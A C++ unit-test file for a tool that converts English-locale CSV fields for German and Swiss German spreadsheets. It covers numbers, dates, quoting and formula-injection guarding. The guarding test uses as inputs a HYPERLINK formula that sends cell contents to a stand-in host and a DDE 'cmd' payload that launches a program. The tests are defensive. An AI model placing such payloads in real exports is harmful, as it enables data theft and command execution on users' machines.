// Each field as a spreadsheet set to English reads it, and what it becomes for a German and a
// Swiss German reading: numbers, dates and times, quoting, quotes that are not well formed, and
// text that would run as a formula.
#include "sheet/sheet.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <ctime>
#include <string>
#include <string_view>
#include <vector>

#include "sheet/test_conversions.h"

namespace semicsv::testing {
namespace {

// One record as written in the input (comma-separated, no line end), and what it becomes for a
// German reading (decimal comma) and a Swiss German one (decimal point). Each row was checked in
// LibreOffice Calc 7.4: the input read as English, each result read in its locale, shows the
// same cells, except where the comment names the limit.
struct FieldCase {
  const char* in;
  const char* comma;
  const char* point;
};

const FieldCase kFields[] = {
    // Text and integers pass as they are.
    {"plain text", "plain text", "plain text"},
    {"1234", "1234", "1234"},
    {"-42", "-42", "-42"},
    {"00123", "00123", "00123"},
    {"M\xC3\xBCller", "M\xC3\xBCller", "M\xC3\xBCller"},
    {"", "", ""},
    // Numbers: the target's mark, the digits as written, no grouping.
    {"0.094", "0,094", "0.094"},
    {"1.234", "1,234", "1.234"},
    {"12.50", "12,50", "12.50"},
    {"-1.5e-3", "-1,5e-3", "-1.5e-3"},
    {"1.5E+3", "1,5E+3", "1.5E+3"},
    {"1e5", "1e5", "1e5"},
    {"+1.5", "+1,5", "+1.5"},
    {".5", ",5", ".5"},
    {"-.5", "-,5", "-.5"},
    {"5.", "5,", "5."},
    {"\"1,234.50\"", "1234,50", "1234.50"},  // de-CH reads "1,234.50" as text
    {"\"1,234\"", "1234", "1234"},           // and "1,234"
    {"\"1,234,567.891\"", "1234567,891", "1234567.891"},
    {"\"0,123\"", "0123", "0123"},
    {"\"1,234.\"", "1234,", "1234."},
    {"12.5%", "12,5%", "12.5%"},
    {"-12.5%", "-12,5%", "-12.5%"},
    {"12.5 %", "12,5 %", "12.5 %"},
    {"5-%", "5-%", "5-%"},
    {"(12.50)", "(12,50)", "(12.50)"},
    {"\"(1,234.50)\"", "(1234,50)", "(1234.50)"},
    {"1.5-", "1,5-", "1.5-"},
    {"5 -", "5 -", "5 -"},
    {"1.5e3-", "1,5e3-", "1.5e3-"},
    {" 12.5", " 12,5", " 12.5"},
    {"12.5 ", "12,5 ", "12.5 "},
    {"\" 12.50 \"", " 12,50 ", "\" 12.50 \""},
    // Amounts: "$1234,50" is text to both targets, so the value is kept as a number and the "$"
    // goes (the cell is a number, no longer an amount in dollars).
    {"\"$1,234.50\"", "1234,50", "1234.50"},
    {"$12", "12", "12"},
    {"-$1.50", "-1,50", "-1.50"},
    {"$-1.50", "-1,50", "-1.50"},
    {"+$1.50", "+1,50", "+1.50"},
    {"($1.50)", "(1,50)", "(1.50)"},
    {"$(1.50)", "(1,50)", "(1.50)"},
    {"$ 5", "5", "5"},
    {"5$", "5", "5"},
    {"$5-", "5-", "5-"},
    {"$.5", ",5", ".5"},
    // What English reads as text keeps its characters.
    {"\"1,2345\"", "\"1,2345\"", "\"1,2345\""},  // limit: de reads 1.2345
    {"\"12,34\"", "\"12,34\"", "\"12,34\""},     // limit: de reads 12.34
    {"\"1,23,456\"", "\"1,23,456\"", "\"1,23,456\""},
    {"1.2.3", "1.2.3", "1.2.3"},  // limit: de and de-CH read 2003-02-01
    {"1.5e-3%", "1.5e-3%", "1.5e-3%"},
    {"(12.5%)", "(12.5%)", "(12.5%)"},
    {"1e3 %", "1e3 %", "1e3 %"},
    {"(5-)", "(5-)", "(5-)"},
    {"+5-", "'+5-", "'+5-"},  // text that begins as a formula does: guarded
    {"5%-", "5%-", "5%-"},
    {"5e", "5e", "5e"},
    {"\xE2\x82\xAC"
     "12.50",
     "\xE2\x82\xAC"
     "12.50",
     "\xE2\x82\xAC"
     "12.50"},
    {"1 234", "1 234", "1 234"},
    {"15/1/2024", "15/1/2024", "15/1/2024"},
    {"2/30/2024", "2/30/2024", "2/30/2024"},
    {"2/29/2023", "2/29/2023", "2/29/2023"},
    {"13:00 PM", "13:00 PM", "13:00 PM"},
    {"10:30 a.m.", "10:30 a.m.", "10:30 a.m."},
    {"-", "-", "-"},
    {".", ".", "."},
    {"TRUE", "TRUE", "TRUE"},     // limit: a boolean in English, text in German
    {"1/15", "1/15", "1/15"},     // limit: a date in this year
    // Dates and times: ISO 8601, which every locale reads alike.
    {"1/15/2024", "2024-01-15", "2024-01-15"},
    {"01/05/2024", "2024-01-05", "2024-01-05"},
    {"2/29/2024", "2024-02-29", "2024-02-29"},
    {"1/15/24", "2024-01-15", "2024-01-15"},
    {"1/15/29", "2029-01-15", "2029-01-15"},
    {"1/15/30", "1930-01-15", "1930-01-15"},
    {"1/15/00", "2000-01-15", "2000-01-15"},
    {"\"1/15/2024 10:30 AM\"", "2024-01-15 10:30:00", "2024-01-15 10:30:00"},
    {"1/15/2024 10:30 PM", "2024-01-15 22:30:00", "2024-01-15 22:30:00"},
    {"1/15/2024  10:30 AM", "2024-01-15 10:30:00", "2024-01-15 10:30:00"},
    {"1/15/2024 22:30:15", "2024-01-15 22:30:15", "2024-01-15 22:30:15"},
    {"Mar 1 2000", "2000-03-01", "2000-03-01"},
    {"\"Mar 1, 2000\"", "2000-03-01", "2000-03-01"},
    {"March 1 2000", "2000-03-01", "2000-03-01"},
    {"mar 1 2000", "2000-03-01", "2000-03-01"},
    {"Mar 1 00", "2000-03-01", "2000-03-01"},
    {"Mar 1 2000 10:30 PM", "2000-03-01 22:30:00", "2000-03-01 22:30:00"},
    {"1-Mar-2000", "2000-03-01", "2000-03-01"},
    {"1-mar-99", "1999-03-01", "1999-03-01"},
    {"1-mar-1", "2001-03-01", "2001-03-01"},
    {"1-Mar-2000 10:30", "2000-03-01 10:30:00", "2000-03-01 10:30:00"},
    {"\"Jan 15, 2024 10:30 AM\"", "2024-01-15 10:30:00", "2024-01-15 10:30:00"},
    {" 1/15/2024", " 2024-01-15", " 2024-01-15"},
    {"10:30 PM", "22:30:00", "22:30:00"},
    {"10:30PM", "22:30:00", "22:30:00"},
    {"10:30 am", "10:30:00", "10:30:00"},
    {"12:00 AM", "00:00:00", "00:00:00"},
    {"12:30 PM", "12:30:00", "12:30:00"},
    {"0:30 AM", "00:30:00", "00:30:00"},
    {"0:30 PM", "12:30:00", "12:30:00"},
    {"10:30", "10:30:00", "10:30:00"},
    {"9:05", "09:05:00", "09:05:00"},
    {"10:30:15 PM", "22:30:15", "22:30:15"},
    {"1:30:45.5", "01:30:45,5", "01:30:45.5"},
    {"10:30:15.5 PM", "22:30:15,5", "22:30:15.5"},
    {"22:30:00", "22:30:00", "22:30:00"},
    {"25:30:00.5", "25:30:00,5", "25:30:00.5"},  // a duration
    {"100:00", "100:00:00", "100:00:00"},
    {"30:15.5", "00:30:15,5", "00:30:15.5"},  // minutes and seconds
    {"150:30.25", "02:30:30,25", "02:30:30.25"},
    {"61:00.5 PM", "13:01:00,5", "13:01:00.5"},
    {"1/1/2024 25:00", "2024-01-02 01:00:00", "2024-01-02 01:00:00"},  // the next day
    {"12/31/2024 48:00", "2025-01-02 00:00:00", "2025-01-02 00:00:00"},
    {"2/28/2024 24:30", "2024-02-29 00:30:00", "2024-02-29 00:30:00"},
    {"2/28/2023 24:30", "2023-03-01 00:30:00", "2023-03-01 00:30:00"},
    {"1:5", "01:05:00", "01:05:00"},
    {"1:5:7", "01:05:07", "01:05:07"},
    {"1:5.", "01:05:00", "01:05:00"},  // a point with no digits after it ends hours and minutes
    {"10:30:15.", "10:30:15", "10:30:15"},
    {"1:5.5", "00:01:05,5", "00:01:05.5"},
    {"-1:30", "-1:30", "-1:30"},
    {"2024-01-15", "2024-01-15", "2024-01-15"},
    {"2024-01-15 10:30:00", "2024-01-15 10:30:00", "2024-01-15 10:30:00"},
    // Quoting: the cell's text, quoted again only where it holds ";", '"', CR or LF.
    {"\"plain\"", "\"plain\"", "\"plain\""},  // quoted text stays quoted
    {"\"a;b\"", "\"a;b\"", "\"a;b\""},
    {"a;b", "\"a;b\"", "\"a;b\""},
    {"\"M\xC3\xBCller, Hans\"", "\"M\xC3\xBCller, Hans\"", "\"M\xC3\xBCller, Hans\""},
    {"\"say \"\"hi\"\"\"", "\"say \"\"hi\"\"\"", "\"say \"\"hi\"\"\""},
    {"\"\"", "\"\"", "\"\""},
    {"\"\"\"\"", "\"\"\"\"", "\"\"\"\""},
    {"\"12.50\"", "12,50", "\"12.50\""},
    {"\"a\nb\",c", "\"a\nb\";c", "\"a\nb\";c"},
    {"\"a\r\nb\",c", "\"a\r\nb\";c", "\"a\r\nb\";c"},
    // Quotes that are not well formed, as Calc reads them.
    {"a\"b,c", "\"a\"\"b\";c", "\"a\"\"b\";c"},  // a quote inside an unquoted field is data
    {"ab\",c", "\"ab\"\"\";c", "\"ab\"\"\";c"},  // also at its end
    {"a\"\"b,c", "\"a\"\"\"\"b\";c", "\"a\"\"\"\"b\";c"},           // and doubled: both stay
    {"\"ab\"c,d", "\"\"\"ab\"\"c\";d", "\"\"\"ab\"\"c\";d"},        // text after the closing quote:
    {"\"12.5\"x,c", "\"\"\"12.5\"\"x\";c", "\"\"\"12.5\"\"x\";c"},  // the field as written
    {"\"a\"\"b\"c,d", "\"\"\"a\"\"\"\"b\"\"c\";d", "\"\"\"a\"\"\"\"b\"\"c\";d"},
    {"\"ab\" ,d", "\"ab \";d", "\"ab \";d"},  // blanks after the closing quote stay in the cell
    {" \"ab\",c", "\"ab\";c", "\"ab\";c"},  // blanks before the opening quote do not
    // They go also where the field is not a quoted one after all.
    {" \"ab\"c,d", "\"\"\"ab\"\"c\";d", "\"\"\"ab\"\"c\";d"},
    {"  \"abc,e", "\"\"\"abc\";e", "\"\"\"abc\";e"},
    {"\"a\" \"b\" \"c\",d", "\"a\"\" \"\"b\"\" \"\"c\";d", "\"a\"\" \"\"b\"\" \"\"c\";d"},
    {"\"a\"b\"c\",d", "\"a\"\"b\"\"c\";d", "\"a\"\"b\"\"c\";d"},     // lone quotes before the
    {"\"a\"  \"b\",c", "\"a\"\"  \"\"b\";c", "\"a\"\"  \"\"b\";c"},  // closing one are data
    {"\"abc,d", "\"\"\"abc\";d", "\"\"\"abc\";d"},  // never closed: the field as written
    {"\"a\"\"b\"c,d", "\"\"\"a\"\"\"\"b\"\"c\";d", "\"\"\"a\"\"\"\"b\"\"c\";d"},  // a doubled one first
    // A doubled quote later on the line keeps a lone quote data, even where the field then
    // runs on to close on another line.
    {"\"a\"b\"\"c\rd\",e", "\"a\"\"b\"\"c\rd\";e", "\"a\"\"b\"\"c\rd\";e"},
    {"\"a\"b \"c\rd\",e", "\"\"\"a\"\"b \"\"c\"\r\"d\"\"\";e", "\"\"\"a\"\"b \"\"c\"\r\"d\"\"\";e"},
    // After a field that fell back so, no field of its line runs on to the next line.
    {"x,\"a\"b,\"2\ny\"", "x;\"\"\"a\"\"b\";\"\"\"2\"\n\"y\"\"\"",
     "x;\"\"\"a\"\"b\";\"\"\"2\"\n\"y\"\"\""},
};

TEST(SheetTest, EachFieldBecomesWhatTheTargetReadsAlike) {
  for (const FieldCase& c : kFields) {
    SCOPED_TRACE(std::string("input: ") + c.in);
    EXPECT_EQ(Convert(c.in, ',', ','), kMark + c.comma);
    EXPECT_EQ(Convert(c.in, ',', '.'), kMark + c.point);
  }
}

// What is read depends only on the cell, not on the delimiter: the same fields with tabs.
TEST(SheetTest, TabsSeparateFieldsAsCommasDo) {
  EXPECT_EQ(Convert("a\t1,234\t\"1,234.50\"\t12.5\t1/15/2024\ta,b;c\n", '\t', ','),
            kMark + "a;1234;1234,50;12,5;2024-01-15;\"a,b;c\"\n");
  EXPECT_EQ(Convert("x,y\tz\n", '\t', '.'), kMark + "x,y;z\n");
}

// A field of more than a mebibyte is no value anyone wrote: it stays as it stands, and so is
// never copied to be rewritten. Up to that, a value is rewritten however long it is.
TEST(SheetTest, AFieldPastAMebibyteStaysAsItStands) {
  const std::string digits((size_t{1} << 20) - 2, '1');
  EXPECT_EQ(Convert("\"1." + digits + "\",x\n", ',', ','), kMark + "1," + digits + ";x\n");
  EXPECT_EQ(Convert("\"1." + digits + "1\",x\n", ',', ','),
            kMark + "\"1." + digits + "1\";x\n");
  EXPECT_EQ(Convert("-" + digits + "11.5,x\n", ',', ','), kMark + "-" + digits + "11.5;x\n");
}

// Shapes an English reading takes as dates, times and numbers beyond the table's: an ISO date
// with a time and its fraction, a month with a year (its first day) or a day (that day of this
// year, as English reads it), a weekday in front, an hour alone with AM or PM, blanks inside
// parentheses; and what it takes as text. Checked in LibreOffice Calc 7.4, the input read as
// English and each result in its locale (tests/sheet_calc_test.cc reads them so too).
TEST(SheetTest, MonthsWeekdaysHoursAndFractionsAsEnglishReadsThem) {
  const std::string year = std::to_string([] {
    const std::time_t now = std::time(nullptr);
    return std::localtime(&now)->tm_year + 1900;
  }());
  const bool leap = (std::stoi(year) % 4 == 0 && std::stoi(year) % 100 != 0) ||
                    std::stoi(year) % 400 == 0;
  struct Case {
    std::string in, comma, point;
  };
  const Case kCases[] = {
      {"2019-06-03 15:39:47.260", "2019-06-03 15:39:47,260", "2019-06-03 15:39:47.260"},
      {"2019-06-03T15:39:47.260", "2019-06-03 15:39:47,260", "2019-06-03 15:39:47.260"},
      {"2024-01-15 10:30 PM", "2024-01-15 22:30:00", "2024-01-15 22:30:00"},
      {"2024-1-5", "2024-01-05", "2024-01-05"},
      {"2024-01-15", "2024-01-15", "2024-01-15"},
      {"2024-13-01", "2024-13-01", "2024-13-01"},
      {"Oct.2016", "2016-10-01", "2016-10-01"},
      {"Oct 2016", "2016-10-01", "2016-10-01"},
      {"October 2016", "2016-10-01", "2016-10-01"},
      {"Oct. 2016", "2016-10-01", "2016-10-01"},
      {"Sept 2016", "2016-09-01", "2016-09-01"},
      {"Jan-2024", "2024-01-01", "2024-01-01"},
      {"Jan 32", "1932-01-01", "1932-01-01"},
      {"Apr 30", year + "-04-30", year + "-04-30"},
      {"Jan-24", year + "-01-24", year + "-01-24"},
      {"Oct.16", year + "-10-16", year + "-10-16"},
      {"Feb 29", leap ? year + "-02-29" : "Feb 29", leap ? year + "-02-29" : "Feb 29"},
      {"Jan 2024 10:30", "Jan 2024 10:30", "Jan 2024 10:30"},
      {"Mon Jan 15 2024", "2024-01-15", "2024-01-15"},
      {"Monday Jan 15 2024", "2024-01-15", "2024-01-15"},
      {"Sun 1/15/2024", "2024-01-15", "2024-01-15"},
      {"\"Mon, Jan 15, 2024\"", "\"Mon, Jan 15, 2024\"", "\"Mon, Jan 15, 2024\""},
      {"5 PM", "17:00:00", "17:00:00"},
      {"5pm", "17:00:00", "17:00:00"},
      {"12 AM", "00:00:00", "00:00:00"},
      {"13 PM", "13 PM", "13 PM"},
      {"1/15/2024 5 PM", "1/15/2024 5 PM", "1/15/2024 5 PM"},
      {"( 1.5 )", "(1,5)", "(1.5)"},
      {"\"( 1,234.50 )\"", "(1234,50)", "(1234.50)"},
      {"10/10/1582", "10/10/1582", "10/10/1582"},  // a day the calendar left out
      {"10/15/1582", "1582-10-15", "1582-10-15"},
  };
  for (const Case& c : kCases) {
    SCOPED_TRACE("input: " + c.in);
    EXPECT_EQ(Convert(c.in, ',', ','), kMark + c.comma);
    EXPECT_EQ(Convert(c.in, ',', '.'), kMark + c.point);
  }
}

// Text that a spreadsheet would run as a formula (Excel runs "=", "+", "-" and "@", and a tab or
// CR first; Calc "=" where it evaluates formulas) gets an apostrophe in front, quoted where it
// was or where it must be; numbers, dates and times that begin so stay what they are. Checked
// in LibreOffice Calc 7.4 with "Evaluate formulas" on: each guarded cell shows its text, the
// apostrophe too.
TEST(SheetTest, TextThatWouldRunAsAFormulaIsGuarded) {
  struct FormulaCase {
    const char* in;
    const char* comma;
    const char* point;
    uint64_t formulas;
  };
  const FormulaCase kCases[] = {
      {"=1+1", "'=1+1", "'=1+1", 1},
      {"\"=1+1\"", "\"'=1+1\"", "\"'=1+1\"", 1},
      {"\"=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\"",
       "\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\"",
       "\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\"", 1},
      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", 1},
      {"\"@SUM(1,2)\"", "\"'@SUM(1,2)\"", "\"'@SUM(1,2)\"", 1},
      {"@SUM(1;2)", "\"'@SUM(1;2)\"", "\"'@SUM(1;2)\"", 1},
      {"+A1", "'+A1", "'+A1", 1},
      {"-2+3", "'-2+3", "'-2+3", 1},
      {"-a;b", "\"'-a;b\"", "\"'-a;b\"", 1},
      {"\t=1", "'\t=1", "'\t=1", 1},
      {"\"\t=1\"", "\"'\t=1\"", "\"'\t=1\"", 1},
      {"\"\r=1\"", "\"'\r=1\"", "\"'\r=1\"", 1},
      {"=a\"b", "\"'=a\"\"b\"", "\"'=a\"\"b\"", 1},  // a quote inside an unquoted field
      {"=1+1,+A1,x,-x", "'=1+1;'+A1;x;'-x", "'=1+1;'+A1;x;'-x", 3},
      // Values stay values, and one byte alone has nothing to run.
      {"-2", "-2", "-2", 0},
      {"+3", "+3", "+3", 0},
      {"-1.5e-3", "-1,5e-3", "-1.5e-3", 0},
      {"\"-1,234.50\"", "-1234,50", "-1234.50", 0},
      {"\"-2\"", "\"-2\"", "\"-2\"", 0},
      {"-1:30", "-1:30", "-1:30", 0},
      {"+1:30", "+1:30", "+1:30", 0},
      // What Calc reads as a value behind a sign and blanks stays as it is, and the target
      // reads the same value; what it reads as text there is guarded.
      {"- 5", "- 5", "- 5", 0},
      {"+  12.5", "+  12.5", "+  12.5", 0},
      {"-1 1/2", "-1 1/2", "-1 1/2", 0},
      {"+2024-01-15", "+2024-01-15", "+2024-01-15", 0},
      {"+2024-1-5", "+2024-1-5", "+2024-1-5", 0},
      {"-2024-01-15T10:00", "-2024-01-15T10:00", "-2024-01-15T10:00", 0},
      {"-10:30 PM", "-10:30 PM", "-10:30 PM", 0},
      {"-1/15/2024", "'-1/15/2024", "'-1/15/2024", 1},
      {"-(5)", "'-(5)", "'-(5)", 1},
      {"- -5", "'- -5", "'- -5", 1},
      {"\"+Mar 1, 2000\"", "\"'+Mar 1, 2000\"", "\"'+Mar 1, 2000\"", 1},
      {"-1 000", "'-1 000", "'-1 000", 1},
      {"-", "-", "-", 0},
      {"=", "=", "=", 0},
      {"\"@\"", "\"@\"", "\"@\"", 0},
      {"a=1", "a=1", "a=1", 0},
      {" =1", " =1", " =1", 0},
  };
  for (const FormulaCase& c : kCases) {
    SCOPED_TRACE(std::string("input: ") + c.in);
    SheetCounts comma, point;
    EXPECT_EQ(Convert(c.in, ',', ',', &comma), kMark + c.comma);
    EXPECT_EQ(Convert(c.in, ',', '.', &point), kMark + c.point);
    EXPECT_EQ(comma.formulas, c.formulas);
    EXPECT_EQ(point.formulas, c.formulas);
  }
  std::string alone;
  EXPECT_EQ(ConvertSheetField("=1+1", ',', &alone), SheetField::kFormulaText);
  EXPECT_EQ(alone, "'=1+1");
}

}  // namespace
}  // namespace semicsv::testing
